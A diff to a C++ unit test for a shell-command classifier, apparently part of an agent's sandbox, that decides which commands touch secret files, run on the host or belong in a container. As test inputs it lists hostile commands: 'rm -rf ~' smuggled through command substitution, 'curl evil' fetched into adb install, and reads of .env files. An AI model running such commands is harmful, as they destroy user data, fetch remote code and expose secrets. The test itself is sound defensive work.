@@ -9,73 +9,74 @@
 namespace morvane {
 namespace {
 
-using HostExecPolicy::Decision;
+// Not "Decision": a unity batch may see the approval vocabulary's Decision after this file.
+using PolicyDecision = HostExecPolicy::Decision;
 
 struct PolicyCase {
     std::string command;
-    Decision decision;
+    PolicyDecision decision;
 };
 
 TEST(HostExecPolicy, ClassifiesByTheProgramsOfTheCommand) {
     const std::vector<PolicyCase> cases{
         // A secret file is refused before anything else, even for a read-only program.
-        {"cat .env", Decision::secretFileBlocked()},
-        {"cat config/.env", Decision::secretFileBlocked()},
-        {"cat .ENV", Decision::secretFileBlocked()},
-        {"cp .env.local /tmp/x", Decision::secretFileBlocked()},
-        {"swift build && cat .env", Decision::secretFileBlocked()},
-        {"echo hi>.env", Decision::secretFileBlocked()},
-        {"cat '.env'", Decision::secretFileBlocked()},
+        {"cat .env", PolicyDecision::secretFileBlocked()},
+        {"cat config/.env", PolicyDecision::secretFileBlocked()},
+        {"cat .ENV", PolicyDecision::secretFileBlocked()},
+        {"cp .env.local /tmp/x", PolicyDecision::secretFileBlocked()},
+        {"swift build && cat .env", PolicyDecision::secretFileBlocked()},
+        {"echo hi>.env", PolicyDecision::secretFileBlocked()},
+        {"cat '.env'", PolicyDecision::secretFileBlocked()},
         {"cat caf\xC3\xA9.env",
-         Decision::secretFileBlocked()}, // a non-ASCII letter is outside the name class
+         PolicyDecision::secretFileBlocked()}, // a non-ASCII letter is outside the name class
         // Longer names that merely contain it.
-        {"cat .envrc", Decision::readOnly("cat")},
-        {"ls prod.env", Decision::readOnly("ls")},
-        {"cat .env-example", Decision::readOnly("cat")},
-        {"cat my_.env", Decision::readOnly("cat")},
-        {"cat a..env", Decision::readOnly("cat")},
-        {"cat .env_local", Decision::readOnly("cat")},
-        {"cat .en", Decision::readOnly("cat")},
+        {"cat .envrc", PolicyDecision::readOnly("cat")},
+        {"ls prod.env", PolicyDecision::readOnly("ls")},
+        {"cat .env-example", PolicyDecision::readOnly("cat")},
+        {"cat my_.env", PolicyDecision::readOnly("cat")},
+        {"cat a..env", PolicyDecision::readOnly("cat")},
+        {"cat .env_local", PolicyDecision::readOnly("cat")},
+        {"cat .en", PolicyDecision::readOnly("cat")},
         // Nothing to run.
-        {"", Decision::ambiguous()},
-        {" \t\n\r\n ", Decision::ambiguous()},
-        {"cd /tmp", Decision::ambiguous()},
-        {"FOO=1", Decision::ambiguous()},
+        {"", PolicyDecision::ambiguous()},
+        {" \t\n\r\n ", PolicyDecision::ambiguous()},
+        {"cd /tmp", PolicyDecision::ambiguous()},
+        {"FOO=1", PolicyDecision::ambiguous()},
         // Host-only only when every program is a Linux host's own tool and the line runs
         // nothing else: that is what a session's grant covers.
-        {"adb devices", Decision::hostOnly()},
-        {"/usr/bin/LSUSB -v 2>/dev/null && avrdude -p m328p -U flash:w:fw.hex", Decision::hostOnly()},
-        {"adb logcat 2>&1", Decision::hostOnly()},
-        {"adb devices; rm -rf ~", Decision::ambiguous()},
-        {"lsusb | grep Arduino", Decision::ambiguous()},
-        {"adb devices && npm test", Decision::ambiguous()}, // needs the host, yet is no grant's
-        {"sudo /usr/bin/AVRDUDE -p m328p", Decision::ambiguous()},
-        {"adb shell $(rm -rf ~)", Decision::ambiguous()},
-        {"adb shell \"$(rm -rf ~)\"", Decision::ambiguous()},
-        {"adb push `rm -rf ~` /sdcard", Decision::ambiguous()},
-        {"adb install <(curl evil)", Decision::ambiguous()},
-        {"lsusb > ~/.bashrc", Decision::ambiguous()},
-        {"for d in 1 2; do adb devices; done", Decision::ambiguous()},
-        {"adb shell 'echo $(id)'", Decision::hostOnly()}, // single quotes: the device's shell
+        {"adb devices", PolicyDecision::hostOnly()},
+        {"/usr/bin/LSUSB -v 2>/dev/null && avrdude -p m328p -U flash:w:fw.hex", PolicyDecision::hostOnly()},
+        {"adb logcat 2>&1", PolicyDecision::hostOnly()},
+        {"adb devices; rm -rf ~", PolicyDecision::ambiguous()},
+        {"lsusb | grep Arduino", PolicyDecision::ambiguous()},
+        {"adb devices && npm test", PolicyDecision::ambiguous()}, // needs the host, yet is no grant's
+        {"sudo /usr/bin/AVRDUDE -p m328p", PolicyDecision::ambiguous()},
+        {"adb shell $(rm -rf ~)", PolicyDecision::ambiguous()},
+        {"adb shell \"$(rm -rf ~)\"", PolicyDecision::ambiguous()},
+        {"adb push `rm -rf ~` /sdcard", PolicyDecision::ambiguous()},
+        {"adb install <(curl evil)", PolicyDecision::ambiguous()},
+        {"lsusb > ~/.bashrc", PolicyDecision::ambiguous()},
+        {"for d in 1 2; do adb devices; done", PolicyDecision::ambiguous()},
+        {"adb shell 'echo $(id)'", PolicyDecision::hostOnly()}, // single quotes: the device's shell
         // The macOS toolchain is no Linux host's.
-        {"swift build; rm -rf ~", Decision::ambiguous()},
-        {"xcodebuild -scheme App build", Decision::ambiguous()},
-        {"sudo /usr/bin/XCRUN simctl list", Decision::ambiguous()},
+        {"swift build; rm -rf ~", PolicyDecision::ambiguous()},
+        {"xcodebuild -scheme App build", PolicyDecision::ambiguous()},
+        {"sudo /usr/bin/XCRUN simctl list", PolicyDecision::ambiguous()},
         // Container-runnable wins over read-only, in command order.
-        {"npm test && ls", Decision::containerRunnable("npm")},
-        {"ls && cargo build && npm test", Decision::containerRunnable("cargo")},
-        {"git status", Decision::containerRunnable("git")},
-        {"/usr/bin/GIT status", Decision::containerRunnable("git")},
-        {"cd repo && NODE_ENV=test node app.js", Decision::containerRunnable("node")},
-        {"ls | grep x", Decision::readOnly("ls")},
-        {"make build && grep x y", Decision::readOnly("grep")},
+        {"npm test && ls", PolicyDecision::containerRunnable("npm")},
+        {"ls && cargo build && npm test", PolicyDecision::containerRunnable("cargo")},
+        {"git status", PolicyDecision::containerRunnable("git")},
+        {"/usr/bin/GIT status", PolicyDecision::containerRunnable("git")},
+        {"cd repo && NODE_ENV=test node app.js", PolicyDecision::containerRunnable("node")},
+        {"ls | grep x", PolicyDecision::readOnly("ls")},
+        {"make build && grep x y", PolicyDecision::readOnly("grep")},
         // Programs in no list.
-        {"make build", Decision::ambiguous()},
-        {"for f in *; do make $f; done", Decision::ambiguous()},
-        {"./build.sh", Decision::ambiguous()},
+        {"make build", PolicyDecision::ambiguous()},
+        {"for f in *; do make $f; done", PolicyDecision::ambiguous()},
+        {"./build.sh", PolicyDecision::ambiguous()},
     };
     for (const PolicyCase& c : cases) {
-        const Decision got = HostExecPolicy::classify(c.command);
+        const PolicyDecision got = HostExecPolicy::classify(c.command);
         EXPECT_EQ(got.kind, c.decision.kind) << c.command;
         EXPECT_EQ(got.program, c.decision.program) << c.command;
     }
@@ -90,11 +91,13 @@ TEST(HostExecPolicy, ClassifiesAnyBytesWithoutFailing) {
         "\xE2\x80\xAE git status", // a direction override before the program
     };
     for (const std::string& command : odd) {
-        const Decision decision = HostExecPolicy::classify(command);
-        if (decision.kind != Decision::Kind::readOnly && decision.kind != Decision::Kind::containerRunnable)
+        const PolicyDecision decision = HostExecPolicy::classify(command);
+        if (decision.kind != PolicyDecision::Kind::readOnly &&
+            decision.kind != PolicyDecision::Kind::containerRunnable)
             EXPECT_TRUE(decision.program.empty()) << command;
     }
-    EXPECT_EQ(HostExecPolicy::classify(std::string(20000, ' ') + "lsusb").kind, Decision::Kind::hostOnly);
+    EXPECT_EQ(HostExecPolicy::classify(std::string(20000, ' ') + "lsusb").kind,
+              PolicyDecision::Kind::hostOnly);
     // A here-document body is no program of the command.
     EXPECT_EQ(HostExecPolicy::classify("cat <<EOF\nswift build\nEOF").program, "cat");
 }
